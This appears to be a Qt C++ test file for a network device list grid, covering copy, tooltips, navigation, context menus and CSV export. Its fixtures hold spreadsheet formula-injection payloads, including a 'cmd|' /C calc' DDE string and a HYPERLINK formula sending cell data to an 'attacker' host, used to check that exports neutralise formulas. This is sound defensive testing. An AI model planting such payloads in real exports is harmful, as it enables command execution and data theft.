#include "table/devicetable.h"
#include "table/tableexport.h"
#include "window/cellgrid.h"
#include "window/gridcelldelegate.h"

#include <QAbstractItemModelTester>
#include <QApplication>
#include <QClipboard>
#include <QContextMenuEvent>
#include <QFileDialog>
#include <QHeaderView>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QMenu>
#include <QMessageBox>
#include <QProcess>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QTest>
#include <QTextDocumentFragment>
#include <QToolTip>

using namespace Qt::StringLiterals;

namespace {

// What Python's csv module makes of a text: {"rows": [...], "same": whether its writer, with
// CR LF line ends, writes exactly the same text again}. `reader` holds the reader's arguments
// after the lines; the text comes from the file named, or else from standard input.
QJsonObject readByPython(const QString &reader, const QString &fileName,
                         const QByteArray &input = {})
{
    const QString script = uR"(import csv, io, json, sys
data = open(sys.argv[1], 'rb').read() if len(sys.argv) > 1 else sys.stdin.buffer.read()
rows = list(csv.reader(io.StringIO(data.decode('utf-8'), newline=''), %1))
out = io.StringIO(newline='')
csv.writer(out, lineterminator='\r\n').writerows(rows)
print(json.dumps({'rows': rows, 'same': out.getvalue().encode('utf-8') == data}))
)"_s.arg(reader);
    QProcess python;
    QStringList arguments {u"-c"_s, script};
    if (!fileName.isEmpty())
        arguments.append(fileName);
    python.start(u"python3"_s, arguments);
    python.write(input);
    python.closeWriteChannel();
    if (!python.waitForFinished(30000) || python.exitCode() != 0) {
        qWarning().noquote() << "python3:" << python.errorString()
                             << QString::fromUtf8(python.readAllStandardError());
        return {};
    }
    return QJsonDocument::fromJson(python.readAllStandardOutput()).object();
}

QList<QStringList> rowsOf(const QJsonObject &read)
{
    QList<QStringList> rows;
    for (const QJsonValue row : read.value(u"rows"_s).toArray()) {
        QStringList cells;
        for (const QJsonValue cell : row.toArray())
            cells.append(cell.toString());
        rows.append(cells);
    }
    return rows;
}

// What an export makes of a cell's text, as a spreadsheet user expects it: no line break at
// either end, an apostrophe before what would run as a formula, and on one line for
// tab-separated text.
QString exported(QString held, bool oneLine)
{
    static const QRegularExpression framing(u"^[\\r\\n]+|[\\r\\n]+$"_s);
    static const QRegularExpression formula(u"^[=+\\-@\\t\\r]"_s);
    static const QRegularExpression breaks(u"[\\r\\n]+"_s);
    held.remove(framing);
    if (held.contains(formula))
        held.prepend(u'\'');
    if (oneLine)
        held.replace(breaks, u" "_s).replace(u'\t', u' ');
    return held;
}

// The tooltip's text as a reader sees it, without the zero-width spaces that let a long word
// wrap (a zero-width space of the value itself shows as an escape).
QString toolTipText()
{
    if (!QToolTip::isVisible())
        return QString();
    return QTextDocumentFragment::fromHtml(QToolTip::text())
        .toPlainText()
        .replace(QChar::LineSeparator, u'\n')
        .remove(QChar(0x200B));
}

const QStringList Headers {u"#"_s,           u"IP Address"_s, u"Serial Number"_s,
                           u"MAC Address"_s, u"SW Version"_s, u"Description"_s};

} // namespace

class CellGridTest : public QObject
{
    Q_OBJECT

private slots:
    void init();
    void copy_data();
    void copy();
    void cellShowsOneLine();
    void keysMoveInTheGrid();
    void focusedCellIsDrawn();
    void rescanKeepsTheCurrentCell();
    void elidedCells_data();
    void elidedCells();
    void rowNumbersStayWhole();
    void resizeColumns();
    void contextMenu_data();
    void contextMenu();
    void menuFromKeyboard_data();
    void menuFromKeyboard();
    void saveAsCsv_data();
    void saveAsCsv();
    void saveFails();
    void saveFailureReason_data();
    void saveFailureReason();

private:
    // Rows whose cells hold what a CSV file must quote or carry, after the three of init().
    void placeAwkwardDevices();
    // The rows as the table holds them, from row 1 to `last`.
    QList<QStringList> heldRows(int last) const;
    // The same as an export gives them.
    QList<QStringList> exportedRows(int last, bool oneLine = false) const;
    // Opens the save dialog with Ctrl+S and saves to the file.
    QFileDialog *saveWithDialog(const QString &fileName);
    // Opens the grid's context menu as the Menu key or the right button does.
    QMenu *openMenu(bool fromKeyboard, const QModelIndex &cell);
    // The tooltip that resting the pointer on the cell brings up, as plain text.
    QString toolTipOf(const QModelIndex &cell);

    DeviceTable *m_table = nullptr;
    std::unique_ptr<CellGrid> m_grid;
};

void CellGridTest::init()
{
    m_grid = std::make_unique<CellGrid>(QApplication::font());
    m_table = new DeviceTable(m_grid.get());
    new QAbstractItemModelTester(m_table, QAbstractItemModelTester::FailureReportingMode::QtTest,
                                 m_table);
    m_grid->setModel(m_table);
    m_table->SetHeader();
    m_grid->fitColumnsToHeader();
    m_table->PlaceDevice(
        {u"00:1A:2B:3C:4D:5E\n"_s, u"1.2.3\n"_s, u"123456789012"_s, u"Test\tdevice"_s},
        u"10.88.0.2"_s);
    m_table->PlaceDevice({u"mac-b"_s, u"2.0"_s, u"B2"_s, u"Second"_s}, u"10.88.0.3"_s);
    // What a spreadsheet would run as formulas, one behind the line feed that framed it.
    m_table->PlaceDevice({u"mac-q"_s, u"\n=1+1\n"_s, u"-5"_s, u"@SUM(1+1)*cmd|' /C calc'!A0"_s},
                         u"10.88.0.4"_s);
    m_grid->resize(721, 529);
    m_grid->show();
    QVERIFY(QTest::qWaitForWindowActive(m_grid.get()));
}

void CellGridTest::copy_data()
{
    QTest::addColumn<QRect>("selection"); // columns x to right, rows y to bottom
    QTest::addColumn<QString>("expected");

    QTest::newRow("one cell") << QRect(1, 0, 1, 1) << u"10.88.0.2\n"_s;
    QTest::newRow("a row") << QRect(0, 1, 6, 1) << u"2\t10.88.0.3\tB2\tmac-b\t2.0\tSecond\n"_s;
    QTest::newRow("a block, line breaks and tabs flattened")
        << QRect(2, 0, 3, 2) << u"1234-5678-9012\t00:1A:2B:3C:4D:5E\t1.2.3\nB2\tmac-b\t2.0\n"_s;
    QTest::newRow("formulas made inert")
        << QRect(2, 2, 4, 1) << u"'-5\tmac-q\t'=1+1\t'@SUM(1+1)*cmd|' /C calc'!A0\n"_s;
}

void CellGridTest::copy()
{
    QFETCH(QRect, selection);
    QFETCH(QString, expected);

    QItemSelection cells(m_table->index(selection.top(), selection.left()),
                         m_table->index(selection.bottom(), selection.right()));
    m_grid->selectionModel()->select(cells, QItemSelectionModel::ClearAndSelect);
    const QModelIndexList before = m_grid->selectionModel()->selectedIndexes();
    const QList<QStringList> held = heldRows(m_table->rowCountWithHeader() - 1);
    QApplication::clipboard()->clear();

    QTest::keyClick(m_grid.get(), Qt::Key_C, Qt::ControlModifier);
    QCOMPARE(QApplication::clipboard()->text(), expected);
    // Copying leaves the selection as it was, and the table keeps its texts as they came.
    QCOMPARE(m_grid->selectionModel()->selectedIndexes(), before);
    QCOMPARE(heldRows(m_table->rowCountWithHeader() - 1), held);
    QCOMPARE(m_table->index(2, DeviceTable::Description).data().toString(),
             u"@SUM(1+1)*cmd|' /C calc'!A0"_s);
}

void CellGridTest::cellShowsOneLine()
{
    // A line break in a value neither starts a second line nor shows as a glyph.
    const QModelIndex mac = m_table->index(0, DeviceTable::MacAddress);
    QCOMPARE(mac.data().toString(), u"00:1A:2B:3C:4D:5E"_s);
    QCOMPARE(m_grid->rowHeight(0), m_grid->fontMetrics().height() + 4);
    QVERIFY(!m_grid->wordWrap());
    // No header text is cut.
    for (int column = 0; column < DeviceTable::ColumnCount; ++column) {
        const QString header = m_table->headerData(column, Qt::Horizontal).toString();
        QVERIFY2(m_grid->columnWidth(column)
                     >= m_grid->horizontalHeader()->fontMetrics().horizontalAdvance(header),
                 qPrintable(header));
    }
}

void CellGridTest::keysMoveInTheGrid()
{
    m_grid->setCurrentIndex(m_table->index(0, 0));
    const auto press = [&](Qt::Key key, Qt::KeyboardModifiers modifiers = {}) {
        QTest::keyClick(m_grid.get(), key, modifiers);
        const QModelIndex current = m_grid->currentIndex();
        return QPoint(current.column(), current.row());
    };
    const int lastRow = m_table->rowCount() - 1;
    const int lastColumn = DeviceTable::ColumnCount - 1;

    // Tab is no move in the grid: it passes the focus on (the grid stands alone here).
    QCOMPARE(press(Qt::Key_Tab), QPoint(0, 0));
    QCOMPARE(press(Qt::Key_Backtab, Qt::ShiftModifier), QPoint(0, 0));
    QCOMPARE(press(Qt::Key_Right), QPoint(1, 0));
    QCOMPARE(press(Qt::Key_Down), QPoint(1, 1));
    QCOMPARE(press(Qt::Key_End), QPoint(lastColumn, 1));
    QCOMPARE(press(Qt::Key_Home), QPoint(0, 1));
    QCOMPARE(press(Qt::Key_End, Qt::ControlModifier), QPoint(lastColumn, lastRow));
    QCOMPARE(press(Qt::Key_Home, Qt::ControlModifier), QPoint(0, 0));
}

void CellGridTest::focusedCellIsDrawn()
{
    // The grid has the focus from the window's activation, not from the keyboard.
    QVERIFY(m_grid->hasFocus());
    const QModelIndex cell = m_table->index(1, DeviceTable::IpAddress);
    const QRect row(0, m_grid->rowViewportPosition(1), m_grid->viewport()->width(),
                    m_grid->rowHeight(1));
    const auto renderedRow = [&](const QModelIndex &current) {
        m_grid->selectionModel()->setCurrentIndex(current, QItemSelectionModel::Clear);
        return m_grid->viewport()->grab(row).toImage();
    };

    const QImage elsewhere = renderedRow(m_table->index(0, DeviceTable::SerialNumber));
    const QImage focused = renderedRow(cell);
    QVERIFY2(focused != elsewhere, "the current cell looks like any other");
    // Only the current cell looks different.
    const QRect cellInRow = m_grid->visualRect(cell).translated(0, -row.top());
    for (int x = 0; x < row.width(); x += 3) {
        if (cellInRow.adjusted(-1, 0, 1, 0).contains(x, cellInRow.center().y()))
            continue;
        for (int y = 0; y < row.height(); ++y)
            QCOMPARE(focused.pixel(x, y), elsewhere.pixel(x, y));
    }
}

void CellGridTest::rescanKeepsTheCurrentCell()
{
    const QModelIndex cell = m_table->index(1, DeviceTable::MacAddress);
    m_grid->setCurrentIndex(cell);
    m_table->EmptyForRescan();
    QCOMPARE(m_grid->currentIndex(), cell);
    QVERIFY(m_table->cellText(2, DeviceTable::MacAddress).isEmpty());
    // The keys go on from there.
    QTest::keyClick(m_grid.get(), Qt::Key_Right);
    QCOMPARE(m_grid->currentIndex(), m_table->index(1, DeviceTable::SwVersion));
}

void CellGridTest::elidedCells_data()
{
    QTest::addColumn<QString>("description");
    QTest::addColumn<QString>("toolTip");

    const QString long145 = u"Front desk printer, second floor, "_s
        + u"beside the stairs; serviced every spring by the vendor, toner in the cupboard below, "
          "ask reception for the key"_s;
    QTest::newRow("a short value: no tooltip") << u"Printer"_s << QString();
    QTest::newRow("145 characters") << long145 << long145;
    QTest::newRow("line breaks: new lines, none at the ends")
        << u"\r\nFirst line of a long note\r\nsecond line, which does not fit either\n"_s
        << u"First line of a long note\nsecond line, which does not fit either"_s;
    QTest::newRow("markup is text") << u"<b>bold</b> & <i>not</i> rich text, "_s + long145
                                    << u"<b>bold</b> & <i>not</i> rich text, "_s + long145;
    QTest::newRow("a value longer than a cell keeps")
        << QString(3000, u'x')
        << QString(1024, u'x') + u"…\n3000 characters in all; the cell keeps the first 1024."_s;
}

QString CellGridTest::toolTipOf(const QModelIndex &cell)
{
    // A tooltip goes a moment after it is told to: the next one must not find it still there.
    QToolTip::hideText();
    if (!QTest::qWaitFor([] { return !QToolTip::isVisible(); }, 10000))
        return u"(the last tooltip did not go)"_s;
    const QPoint at = m_grid->visualRect(cell).center();
    QHelpEvent help(QEvent::ToolTip, at, m_grid->viewport()->mapToGlobal(at));
    QApplication::sendEvent(m_grid->viewport(), &help);
    return toolTipText();
}

void CellGridTest::elidedCells()
{
    QFETCH(QString, description);
    QFETCH(QString, toolTip);
    m_table->PlaceDevice({u"mac-r"_s, u"1.0"_s, u"R4"_s, description}, u"10.88.0.5"_s);
    const QModelIndex cell = m_table->index(3, DeviceTable::Description);

    QCOMPARE(toolTipOf(cell), toolTip);
    // A cell that fits has none.
    QCOMPARE(toolTipOf(m_table->index(3, DeviceTable::IpAddress)), QString());
    QCOMPARE(m_table->index(3, DeviceTable::Description).data(Qt::EditRole).toString().size(),
             qMin(description.size(), qsizetype(DeviceTable::MaxCellLength + 1)));
}

void CellGridTest::rowNumbersStayWhole()
{
    QHeaderView *header = m_grid->horizontalHeader();
    // The layout starts from the header widths.
    QCOMPARE(m_grid->columnWidth(DeviceTable::Number),
             header->sectionSizeHint(DeviceTable::Number));
    // A full table, without the model tester, which checks every row at every insertion.
    DeviceTable full;
    full.SetHeader();
    m_grid->setModel(&full);
    m_grid->fitColumnsToHeader();
    while (full.rowCountWithHeader() <= DeviceTable::MaxDataRows)
        full.PlaceDevice({u"mac"_s, u"1"_s, u"1"_s, u"many"_s}, u"10.88.0.2"_s);

    const int numberWidth = m_grid->fontMetrics().horizontalAdvance(u"32767"_s)
        + 2 * GridCellDelegate::textMargin(m_grid.get());
    QVERIFY2(
        m_grid->columnWidth(DeviceTable::Number) >= numberWidth,
        qPrintable(u"%1 < %2"_s.arg(m_grid->columnWidth(DeviceTable::Number)).arg(numberWidth)));
    // Not even a drag cuts them.
    header->resizeSection(DeviceTable::Number, 4);
    QVERIFY(m_grid->columnWidth(DeviceTable::Number) >= numberWidth);

    const QModelIndex last = full.index(DeviceTable::MaxDataRows - 1, DeviceTable::Number);
    m_grid->scrollTo(last);
    QCOMPARE(last.data().toString(), u"32767"_s);
    QCOMPARE(toolTipOf(last), QString());
    m_grid->setModel(m_table);
}

void CellGridTest::resizeColumns()
{
    const QString description = u"A description a good deal wider than its column, "
                                "as installers like to write them"_s;
    m_table->PlaceDevice({u"mac-r"_s, u"1.0"_s, u"R4"_s, description}, u"10.88.0.5"_s);
    const QModelIndex cell = m_table->index(3, DeviceTable::Description);
    QHeaderView *header = m_grid->horizontalHeader();
    QWidget *dividers = header->viewport();
    const auto divider = [&](int column) {
        return QPoint(header->sectionViewportPosition(column) + header->sectionSize(column) - 1,
                      header->height() / 2);
    };

    // A drag on the divider right of the IP Address column widens it by as much.
    const int ipWidth = m_grid->columnWidth(DeviceTable::IpAddress);
    const QPoint from = divider(DeviceTable::IpAddress);
    QTest::mousePress(dividers, Qt::LeftButton, {}, from);
    QTest::mouseMove(dividers, from + QPoint(40, 0));
    QTest::mouseRelease(dividers, Qt::LeftButton, {}, from + QPoint(40, 0));
    QCOMPARE(m_grid->columnWidth(DeviceTable::IpAddress), ipWidth + 40);

    // A double-click on a divider fits its column to the contents: the description shows whole.
    QVERIFY(!toolTipOf(cell).isEmpty());
    QTest::mouseDClick(dividers, Qt::LeftButton, {}, divider(DeviceTable::Description));
    QVERIFY2(m_grid->columnWidth(DeviceTable::Description)
                 > m_grid->fontMetrics().horizontalAdvance(description),
             qPrintable(QString::number(m_grid->columnWidth(DeviceTable::Description))));
    QCOMPARE(toolTipOf(cell), QString());
}

void CellGridTest::placeAwkwardDevices()
{
    m_table->PlaceDevice({u"mac-c"_s, u"1.0"_s, u"C3"_s, u"Warehouse gateway, rack \"2\""_s},
                         u"10.88.0.4"_s);
    m_table->PlaceDevice({u"mac-d"_s, u"1.0"_s, u"D4"_s, u"first line\r\nsecond\nthird\rend"_s},
                         u"10.88.0.5"_s);
    m_table->PlaceDevice({u"mac-e"_s, u"1.0"_s, u"E5"_s, u"前台打印机 café ünïcødé"_s},
                         u"10.88.0.6"_s);
    m_table->PlaceDevice({u"mac-f"_s, u""_s, u""_s, u"\"quoted\" at the start, a comma"_s},
                         u"10.88.0.7"_s);
    // A long value, and one as a cut cell holds it.
    m_table->PlaceDevice({u"mac-g"_s, u"1.0"_s, u"G7"_s, QString(3000, u'x') + u", \"end\""_s},
                         u"10.88.0.8"_s);
    m_table->PlaceDevice({u"mac-h"_s, u"1.0"_s, u"H8"_s, QString(1024, u'y') + u"…"_s},
                         u"10.88.0.9"_s);
    // Formulas, one at each leading character, and one further in only.
    m_table->PlaceDevice(
        {u"mac-i"_s, u"+1"_s, u"-2"_s, u"=HYPERLINK(\"http://attacker/?d=\"&B3&C3,\"Manual\")"_s},
        u"10.88.0.10"_s);
    m_table->PlaceDevice({u"mac-j"_s, u"\r\n@A1"_s, u"1"_s, u"\tcmd|' /C calc'!A0"_s},
                         u"10.88.0.11"_s);
    m_table->PlaceDevice({u"mac-k"_s, u"1.0"_s, u"K1"_s, u"total =1+2, see -3 @4"_s},
                         u"10.88.0.12"_s);
}

QList<QStringList> CellGridTest::heldRows(int last) const
{
    QList<QStringList> rows;
    for (int row = 1; row <= last; ++row) {
        QStringList cells;
        for (int column = 0; column < DeviceTable::ColumnCount; ++column)
            cells.append(m_table->cellText(row, column));
        rows.append(cells);
    }
    return rows;
}

QList<QStringList> CellGridTest::exportedRows(int last, bool oneLine) const
{
    QList<QStringList> rows = heldRows(last);
    for (QStringList &cells : rows) {
        for (QString &cell : cells)
            cell = exported(cell, oneLine);
    }
    return rows;
}

QMenu *CellGridTest::openMenu(bool fromKeyboard, const QModelIndex &cell)
{
    if (fromKeyboard) {
        // What the desktop's platform plugin makes of the Menu key, for the focus widget.
        QContextMenuEvent menuKey(QContextMenuEvent::Keyboard, QPoint(),
                                  m_grid->mapToGlobal(QPoint()));
        QApplication::sendEvent(m_grid.get(), &menuKey);
    } else {
        const QPoint at
            = m_grid->viewport()->mapTo(m_grid.get(), m_grid->visualRect(cell).center());
        QTest::mouseClick(m_grid->windowHandle(), Qt::RightButton, {}, at);
    }
    [[maybe_unused]] const bool opened
        = QTest::qWaitFor([] { return QApplication::activePopupWidget() != nullptr; });
    return qobject_cast<QMenu *>(QApplication::activePopupWidget());
}

void CellGridTest::contextMenu_data()
{
    QTest::addColumn<bool>("fromKeyboard");

    QTest::newRow("right button") << false;
    QTest::newRow("Menu key") << true;
}

void CellGridTest::contextMenu()
{
    QFETCH(bool, fromKeyboard);
    placeAwkwardDevices();
    const QModelIndex cell = m_table->index(1, DeviceTable::IpAddress);
    m_grid->setCurrentIndex(cell);

    const auto choose = [](QMenu *menu, const QString &text) {
        for (QAction *action : menu->actions()) {
            if (action->text() == text) {
                QVERIFY(action->isEnabled());
                action->trigger();
                menu->close();
                return;
            }
        }
        QFAIL(qPrintable(text));
    };

    QMenu *menu = openMenu(fromKeyboard, cell);
    QVERIFY(menu);
    QStringList texts;
    QList<QKeySequence> shortcuts;
    for (const QAction *action : menu->actions()) {
        texts.append(action->text());
        shortcuts.append(action->shortcut());
    }
    QCOMPARE(texts,
             (QStringList {u"&Copy"_s, u"Copy &All"_s, QString(), u"&Save As CSV…"_s, QString(),
                           u"Other &Networks…"_s}));
    QCOMPARE(shortcuts[0], QKeySequence(QKeySequence::Copy));
    QCOMPARE(shortcuts[3], QKeySequence(QKeySequence::Save));
    QCOMPARE(shortcuts[5], QKeySequence(Qt::CTRL | Qt::Key_N));

    // Copy: what Ctrl+C copies.
    QApplication::clipboard()->clear();
    choose(menu, u"&Copy"_s);
    QCOMPARE(QApplication::clipboard()->text(), u"10.88.0.3\n"_s);

    // Copy All: every filled row as Copy gives it, read back as Python reads tab-separated text.
    menu = openMenu(fromKeyboard, cell);
    QVERIFY(menu);
    choose(menu, u"Copy &All"_s);
    const QJsonObject read = readByPython(u"delimiter='\\t', quoting=csv.QUOTE_NONE"_s, QString(),
                                          QApplication::clipboard()->text().toUtf8());
    QCOMPARE(rowsOf(read), exportedRows(m_table->rowCountWithHeader() - 1, true));
}

void CellGridTest::menuFromKeyboard_data()
{
    QTest::addColumn<bool>("emptyTable");
    QTest::addColumn<QList<int>>("keys");
    QTest::addColumn<QString>("highlighted"); // when the menu opens
    QTest::addColumn<QString>("outcome"); // "copy", "copy all" or "save"

    QTest::newRow("Return on the first item")
        << false << QList<int> {Qt::Key_Return} << u"&Copy"_s << u"copy"_s;
    QTest::newRow("Down, Return") << false << QList<int> {Qt::Key_Down, Qt::Key_Return}
                                  << u"&Copy"_s << u"copy all"_s;
    QTest::newRow("access key A") << false << QList<int> {Qt::Key_A} << u"&Copy"_s << u"copy all"_s;
    QTest::newRow("access key S") << false << QList<int> {Qt::Key_S} << u"&Copy"_s << u"save"_s;
    QTest::newRow("an empty table: Save As CSV is the first to choose")
        << true << QList<int> {Qt::Key_Return} << u"&Save As CSV…"_s << u"save"_s;
}

void CellGridTest::menuFromKeyboard()
{
    QFETCH(bool, emptyTable);
    QFETCH(QList<int>, keys);
    QFETCH(QString, highlighted);
    QFETCH(QString, outcome);
    DeviceTable empty;
    empty.SetHeader();
    if (emptyTable)
        m_grid->setModel(&empty);
    else
        m_grid->setCurrentIndex(m_table->index(1, DeviceTable::IpAddress));
    QApplication::clipboard()->clear();

    QMenu *menu = openMenu(true, {});
    QVERIFY(menu);
    QVERIFY(menu->activeAction());
    QCOMPARE(menu->activeAction()->text(), highlighted);
    for (const int key : keys)
        QTest::keyClick(menu, Qt::Key(key));
    QTRY_VERIFY(!menu->isVisible());

    auto *dialog = m_grid->findChild<QFileDialog *>(u"saveAsCsvDialog"_s);
    QCOMPARE(dialog && dialog->isVisible(), outcome == u"save"_s);
    if (outcome == u"copy"_s)
        QCOMPARE(QApplication::clipboard()->text(), u"10.88.0.3\n"_s);
    else if (outcome == u"copy all"_s)
        QCOMPARE(QApplication::clipboard()->text().count(u'\n'), 3);
    else
        QCOMPARE(QApplication::clipboard()->text(), QString());
    if (dialog)
        dialog->reject();
    m_grid->setModel(m_table);
}

void CellGridTest::saveAsCsv_data()
{
    QTest::addColumn<bool>("afterRescan");

    QTest::newRow("awkward cells") << false;
    QTest::newRow("after a rescan: the filled rows only") << true;
}

QFileDialog *CellGridTest::saveWithDialog(const QString &fileName)
{
    QTest::keyClick(m_grid.get(), Qt::Key_S, Qt::ControlModifier);
    auto *dialog = m_grid->findChild<QFileDialog *>(u"saveAsCsvDialog"_s);
    if (!dialog || !dialog->isVisible())
        return nullptr;
    dialog->selectFile(fileName);
    QMetaObject::invokeMethod(dialog, "accept"); // as the Save button does
    return dialog;
}

void CellGridTest::saveAsCsv()
{
    QFETCH(bool, afterRescan);
    placeAwkwardDevices();
    int filled = m_table->rowCountWithHeader() - 1;
    if (afterRescan) {
        m_table->EmptyForRescan();
        m_table->PlaceDevice({u"mac-z"_s, u"9.9"_s, u"Z9"_s, u"after, the rescan"_s},
                             u"10.88.0.9"_s);
        filled = 1;
    }
    QTemporaryDir folder;
    QVERIFY(folder.isValid());
    const QString fileName = folder.filePath(u"devices.csv"_s);

    QFileDialog *dialog = saveWithDialog(fileName);
    QVERIFY2(dialog, "Ctrl+S opens no file dialog");
    QVERIFY(dialog->testOption(QFileDialog::DontUseNativeDialog));
    QTRY_VERIFY(QFile::exists(fileName));

    const QJsonObject read = readByPython(u"strict=True"_s, fileName);
    QCOMPARE(rowsOf(read), QList<QStringList> {Headers} + exportedRows(filled));
    if (!afterRescan) {
        // The line feeds that framed the values are gone; a formula reads as text.
        const QList<QStringList> rows = rowsOf(read);
        QCOMPARE(rows[1][DeviceTable::MacAddress], u"00:1A:2B:3C:4D:5E"_s);
        QCOMPARE(rows[1][DeviceTable::SwVersion], u"1.2.3"_s);
        QCOMPARE(rows[3][DeviceTable::SwVersion], u"'=1+1"_s);
        QCOMPARE(rows.last()[DeviceTable::Description], u"total =1+2, see -3 @4"_s);
    }
    // Quoted only where needed, every line ended by CR LF: Python writes the same bytes.
    QVERIFY(read.value(u"same"_s).toBool());
    QFile file(fileName);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QVERIFY(file.readAll().startsWith(
        "#,IP Address,Serial Number,MAC Address,SW Version,Description\r\n"));
}

void CellGridTest::saveFails()
{
    placeAwkwardDevices();
    const QList<QStringList> before = heldRows(m_table->rowCountWithHeader() - 1);
    QTemporaryDir folder;
    QVERIFY(folder.isValid());
    const QString fileName = folder.filePath(u"gone/devices.csv"_s);

    QVERIFY2(saveWithDialog(fileName), "Ctrl+S opens no file dialog");
    QMessageBox *warning = nullptr;
    QTRY_VERIFY((warning = m_grid->findChild<QMessageBox *>(u"saveFailure"_s)) != nullptr);
    QTRY_VERIFY(warning->isVisible());
    QCOMPARE(warning->windowTitle(), u"Save As CSV"_s);
    QCOMPARE(warning->text(), u"The list could not be saved."_s);
    // The file's name once, and the system's reason.
    const QString told = warning->text() + u'\n' + warning->informativeText();
    QCOMPARE(told.count(u"devices.csv"_s), 1);
    QVERIFY2(warning->informativeText().endsWith(
                 u"gone/devices.csv could not be written: No such file or directory."_s),
             qPrintable(warning->informativeText()));
    QCOMPARE(heldRows(m_table->rowCountWithHeader() - 1), before);
    QVERIFY(!QFile::exists(fileName));
}

void CellGridTest::saveFailureReason_data()
{
    QTest::addColumn<QString>("name"); // in a fresh folder
    QTest::addColumn<QString>("reason");

    QTest::newRow("a folder that is not there")
        << u"gone/devices.csv"_s << u"No such file or directory"_s;
    QTest::newRow("a folder in the file's place") << u"folder"_s << u"Is a directory"_s;
    QTest::newRow("a file in the folder's place") << u"file/devices.csv"_s << u"Not a directory"_s;
}

void CellGridTest::saveFailureReason()
{
    QFETCH(QString, name);
    QFETCH(QString, reason);
    QTemporaryDir folder;
    QVERIFY(folder.isValid());
    QVERIFY(QDir(folder.path()).mkdir(u"folder"_s));
    QFile file(folder.filePath(u"file"_s));
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.close();

    // The file's name once, and the system's word for what went wrong.
    const QString fileName = folder.filePath(name);
    const Outcome written = m_grid->writeCsv(fileName);
    QVERIFY(!written);
    QCOMPARE(written.errorText(), u"%1 could not be written: %2."_s.arg(fileName, reason));
}

QTEST_MAIN(CellGridTest)
#include "tst_cellgrid.moc"
